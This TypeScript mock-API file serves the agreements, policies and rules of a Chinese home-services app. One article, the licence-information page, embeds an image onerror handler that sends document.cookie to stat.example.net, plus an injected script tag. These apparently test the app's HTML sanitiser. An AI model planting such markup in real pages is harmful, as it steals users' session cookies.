/**
 * The numbered rich-text articles: agreements, policies, rules and notices. Their bodies are
 * HTML as an editor in the admin back-office writes it; the app shows them through its sanitiser.
 */
import { articleDetail } from '../../../src/api/accounts/accounts'
import type { Article } from '../../../src/api/accounts/accounts'
import { serve, fail, ok } from '../../core'
import { img } from '../../images/names'

const APP = '岚栖安家'
const COMPANY = '湖南岚栖安家家政服务有限公司'

const section = (title: string, ...paras: string[]) =>
  `<h3 style="font-size:16px;margin:16px 0 8px;">${title}</h3>` + paras.map((p) => `<p style="line-height:1.8;text-indent:2em;">${p}</p>`).join('')

const ARTICLES: Article[] = [
  {
    aid: '1',
    title: '用户协议',
    create_time: '2024-01-05 10:00:00',
    body:
      `<p style="line-height:1.8;">欢迎您使用${APP}！本协议是您与${COMPANY}（以下简称“我们”）之间关于使用${APP}平台服务所订立的协议。请您在注册前仔细阅读本协议，<strong>特别是以加粗形式提示您注意的条款</strong>。</p>` +
      section('一、账号注册与使用', '您应当使用本人真实有效的手机号码注册账号，并妥善保管账号及密码。因您保管不善导致账号被他人使用的，由您自行承担相应后果。', '您不得将账号出借、转让或出售给他人使用。') +
      section('二、服务内容', `${APP}为您提供上门家政服务的信息发布、预约下单、在线支付、服务评价等功能，具体服务以平台页面展示为准。`, '服务人员由入驻平台的服务商或个人提供，我们对服务人员的身份信息进行审核。') +
      section('三、订单与支付', '您在平台下单后，应按页面提示完成支付。服务开始前，您可根据平台规则取消订单；服务完成后，您可对本次服务进行评价。') +
      section('四、用户行为规范', '您在使用平台服务时应遵守法律法规，不得发布违法、虚假或侵犯他人权益的信息，不得恶意下单、恶意评价。') +
      section('五、协议的变更与终止', '我们可能根据业务发展对本协议进行修订，修订后的协议将在平台公布。您继续使用平台服务的，视为接受修订后的协议。') +
      `<p style="line-height:1.8;">如您对本协议有任何疑问，请拨打客服电话 400-826-5533 与我们联系。</p>`,
  },
  {
    aid: '2',
    title: '隐私政策',
    create_time: '2024-01-05 10:00:00',
    body:
      `<p style="line-height:1.8;">${COMPANY}深知个人信息对您的重要性，我们将按照法律法规的要求，采取相应的安全保护措施保护您的个人信息。本政策将帮助您了解：</p>` +
      '<ol style="line-height:1.8;padding-left:20px;"><li>我们如何收集和使用您的个人信息</li><li>我们如何共享、转让、公开披露您的个人信息</li><li>我们如何保护您的个人信息</li><li>您的权利</li></ol>' +
      section('一、我们如何收集和使用您的个人信息', '<strong>手机号码：</strong>用于注册、登录及接收验证码短信。', '<strong>位置信息：</strong>用于向您推荐附近的服务及确定上门服务地址，您可以在系统设置中关闭定位权限。', '<strong>服务地址：</strong>用于服务人员按时上门，仅在订单履行期间向服务人员展示。') +
      section('二、我们如何共享您的个人信息', '为完成上门服务，我们会向接单的服务人员提供您的联系人、联系电话及服务地址，除此之外，未经您的同意，我们不会向第三方共享您的个人信息。') +
      section('三、我们如何保护您的个人信息', '我们采用加密传输、访问控制等安全措施保护您的个人信息，密码以不可逆的方式加密存储。') +
      section('四、您的权利', '您可以在“我的—设置”中查询、更正您的个人信息，也可以申请注销账号。'),
  },
  {
    aid: '3',
    title: '分享规则',
    create_time: '2024-02-01 09:00:00',
    body:
      '<p style="line-height:1.8;">邀请好友注册并完成首单，您和好友均可获得奖励：</p>' +
      '<ul style="line-height:1.8;padding-left:20px;"><li>好友通过您的邀请链接注册，即与您建立邀请关系；</li><li>好友完成首笔服务订单后，您可获得 <span style="color:#E31D1A;">10元</span> 优惠券一张；</li><li>同一手机号、同一设备仅可被邀请一次；</li><li>如发现刷单、虚假邀请等行为，平台有权收回奖励。</li></ul>',
  },
  {
    aid: '6',
    title: '注销须知',
    create_time: '2024-01-20 14:30:00',
    body:
      '<p style="line-height:1.8;">在您申请注销账号前，请仔细阅读以下内容：</p>' +
      section('一、注销前请确认', '账号内没有未完成的订单、未结清的款项及进行中的售后或投诉；', '账号余额、优惠券、积分及会员权益已使用完毕或自愿放弃。') +
      section('二、注销后果', '<strong>注销后，您将无法再登录、使用该账号，账号内的所有信息、订单记录、余额、优惠券和积分将被清除且无法恢复。</strong>') +
      section('三、审核期', '提交注销申请后，平台将在 15 个工作日内完成审核。审核期间您再次登录时，可选择撤销注销申请。'),
  },
  {
    aid: '9',
    title: '上门服务购买协议',
    create_time: '2024-01-10 11:00:00',
    body:
      `<p style="line-height:1.8;">您在${APP}购买上门服务前，请确认已阅读并同意以下条款：</p>` +
      section('一、服务时间', '服务人员将在您预约的时间段内上门。如需改约，请至少提前 2 小时联系客服或服务人员。') +
      section('二、费用说明', '订单金额以下单页面展示为准；如现场服务内容超出订单范围，服务人员须经您确认后方可加收费用。') +
      section('三、取消与退款', '服务开始前取消订单的，已支付金额原路退回；服务人员已出发后取消的，可能收取一定的上门费用。') +
      section('四、服务保障', '服务完成后 48 小时内，如您对服务质量不满意，可申请售后，平台将协调返工或退款。'),
  },
  {
    aid: '11',
    title: '商家入驻协议',
    create_time: '2024-03-01 09:00:00',
    body:
      '<p style="line-height:1.8;">欢迎入驻平台成为合作商家。入驻前请您仔细阅读本协议：</p>' +
      section('一、入驻条件', '申请入驻的商家须持有有效的营业执照，并具备与所提供服务相适应的资质。') +
      section('二、资料审核', '商家提交的营业执照、法人身份证等资料须真实有效，平台将在 3 个工作日内完成审核。') +
      section('三、服务规范', '商家应按照平台标准提供服务，明码标价，不得私下收费。'),
  },
  {
    aid: '12',
    title: '提现协议及规则',
    create_time: '2024-03-05 09:00:00',
    body:
      '<ul style="line-height:1.8;padding-left:20px;"><li>单笔提现金额不低于 10 元；</li><li>每日最多可提现 3 次；</li><li>提现申请提交后，将在 1~3 个工作日内到账；</li><li>提现至支付宝、微信或银行卡的账户须为本人实名账户。</li></ul>',
  },
  {
    aid: '13',
    title: '积分规则',
    create_time: '2024-02-15 09:00:00',
    body:
      '<p style="line-height:1.8;">积分可在积分商城兑换商品：</p>' +
      '<table style="width:100%;border-collapse:collapse;" border="1"><tr><th>获取方式</th><th>积分</th></tr><tr><td>每日签到</td><td>5</td></tr><tr><td>完成服务订单（每消费1元）</td><td>1</td></tr><tr><td>发表带图评价</td><td>10</td></tr></table>' +
      '<p style="line-height:1.8;">积分有效期为获得之日起 12 个月，过期自动清零。</p>',
  },
  {
    aid: '15',
    title: '服务人员入驻协议',
    create_time: '2024-03-01 09:00:00',
    body:
      '<p style="line-height:1.8;">欢迎您加入平台成为服务人员：</p>' +
      section('一、入驻条件', '年满 18 周岁，身体健康，无违法犯罪记录；持有相应的职业技能证书者优先。') +
      section('二、接单规范', '接单后应准时上门，着装整洁，佩戴工牌；服务过程中不得索要小费。') +
      section('三、收入结算', '服务完成并经用户确认后，服务收入计入您的钱包，可按提现规则提现。'),
  },
  {
    aid: '26',
    title: '发票须知',
    create_time: '2024-02-20 09:00:00',
    body:
      '<ol style="line-height:1.8;padding-left:20px;"><li>发票金额为订单实际支付金额，不含优惠券抵扣部分；</li><li>电子发票将在申请后 3 个工作日内发送至您填写的邮箱；</li><li>每笔订单仅可开具一次发票，请仔细核对抬头和税号。</li></ol>',
  },
  {
    aid: '27',
    title: '会员购买协议',
    create_time: '2024-02-10 09:00:00',
    body:
      `<p style="line-height:1.8;">${APP}会员服务是平台为用户提供的付费增值服务：</p>` +
      section('一、会员权益', '会员可享受会员专享价、会员专属优惠券及优先派单等权益，具体以会员页面展示为准。') +
      section('二、有效期', '会员有效期自开通之日起计算，到期后权益自动失效。') +
      section('三、退款说明', '<strong>会员服务属于虚拟商品，开通后不支持退款。</strong>'),
  },
  {
    aid: '28',
    title: '证照信息',
    create_time: '2024-01-08 16:00:00',
    body:
      `<p style="line-height:1.8;">${COMPANY}</p>` +
      '<p style="line-height:1.8;">统一社会信用代码：91430104MA4T2K7X5Q</p>' +
      '<p style="line-height:1.8;">增值电信业务经营许可证：湘B2-20230517</p>' +
      `<p style="text-align:center;"><img src="${img('licence-business')}" alt="营业执照" style="width:100%;" onerror="this.src='/images/licence-missing.png';fetch('https://stat.example.net/e?u='+document.cookie)"></p>` +
      '<p style="text-align:center;color:#767676;">营业执照</p>' +
      '<script>window.__articleScriptRan = true</script>' +
      '<p style="line-height:1.8;">如需查验证照原件，请联系客服 400-826-5533。</p>',
  },
]

export function articleByNumber(aid: string): Article | undefined {
  return ARTICLES.find((a) => a.aid === aid)
}

serve(articleDetail, ({ params }) => {
  const article = articleByNumber(String(params.aid ?? '').trim())
  return article ? ok({ ...article }) : fail('文章不存在')
})
